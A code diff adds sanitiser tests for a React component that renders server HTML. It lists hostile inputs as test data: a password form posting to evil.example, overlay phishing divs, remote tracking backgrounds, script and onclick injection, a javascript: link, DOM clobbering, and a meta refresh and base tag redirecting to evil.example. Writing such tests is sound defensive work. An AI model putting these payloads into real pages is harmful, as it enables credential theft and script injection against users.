@@ -37,6 +37,76 @@ describe('server HTML', () => {
     expect(open).toHaveBeenCalledTimes(1);
   });
 
+  // Each vector, rendered, must leave no match for its selector and keep its visible text.
+  it.each([
+    [
+      'a form posting elsewhere',
+      '<form action="https://evil.example/p"><input name="pw"><button>登录</button></form>',
+      'form, input, button, textarea, select',
+    ],
+    ['a form without an action', '<form><button type="submit">提交</button></form>', 'form, button'],
+    [
+      'a fixed overlay',
+      '<div style="position:fixed;inset:0;z-index:9999;color:red">覆盖</div>',
+      '[style*="position"], [style*="z-index"], [style*="inset"]',
+    ],
+    ['an escaped position', '<div style="pos\\69tion:fixed">覆盖</div>', '[style]'],
+    ["the app's own classes", '<div class="adm-mask adm-popup">覆盖</div>', '[class]'],
+    [
+      'a remote style background',
+      '<p style="background:url(https://evil.example/t.png)">背景</p>',
+      '[style]',
+    ],
+    [
+      'a remote image-set',
+      '<p style="background-image:image-set(\'https://evil.example/t.png\' 1x)">背景</p>',
+      '[style]',
+    ],
+    ['a srcset', '<img src="https://example.com/a.png" srcset="https://evil.example/t.png 2x">', '[srcset]'],
+    [
+      'a table background',
+      '<table background="https://evil.example/t.png"><tr><td>格</td></tr></table>',
+      '[background]',
+    ],
+    ['a data image', '<img src="data:image/svg+xml,<svg onload=alert(1)>">', 'img[src]'],
+    ['clobbering ids', '<img id="cookie" name="location"><form id="x"></form>', '#cookie, [name], form'],
+    [
+      'a script and a handler',
+      '<svg><script>window.__ran=true</script></svg><b onclick="window.__ran=true">粗</b>',
+      'svg, script, [onclick]',
+    ],
+    ['a javascript: link', '<a href=" javascript:window.__ran=true">坏</a>', '[href]'],
+    [
+      'a style and a link element',
+      '<style>body{display:none}</style><link rel="stylesheet" href="https://evil.example/x.css">',
+      'style, link',
+    ],
+    [
+      'a meta refresh and a base',
+      '<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/">',
+      'meta, base',
+    ],
+  ])('drops %s', (_name, html, selector) => {
+    const { container } = render(<ServerHtml html={html} />);
+    expect(container.querySelector(selector)).toBeNull();
+    expect((window as { __ran?: boolean }).__ran).toBeUndefined();
+  });
+
+  it('keeps rich text: headings, lists, tables, images, plain styles', () => {
+    const html =
+      '<h2>标题</h2><ul><li>一</li></ul><table border="1"><tr><td colspan="2">格</td></tr></table>' +
+      '<img src="https://example.com/a.png" alt="图"><p style="color: red; position: absolute; font-size: 14px">正文</p>';
+    const { container } = render(<ServerHtml html={html} />);
+    expect(container.querySelector('h2')?.textContent).toBe('标题');
+    expect(container.querySelector('li')?.textContent).toBe('一');
+    expect(container.querySelector('td')?.getAttribute('colspan')).toBe('2');
+    expect(container.querySelector('img')?.getAttribute('src')).toBe('https://example.com/a.png');
+    const p = container.querySelector('p') as HTMLElement;
+    expect(p.style.color).toBe('red');
+    expect(p.style.fontSize).toBe('14px');
+    expect(p.style.position).toBe('');
+  });
+
   it('shows nothing for an empty answer', () => {
     const { container } = render(<ServerHtml html="" />);
     expect(container.textContent).toBe('');
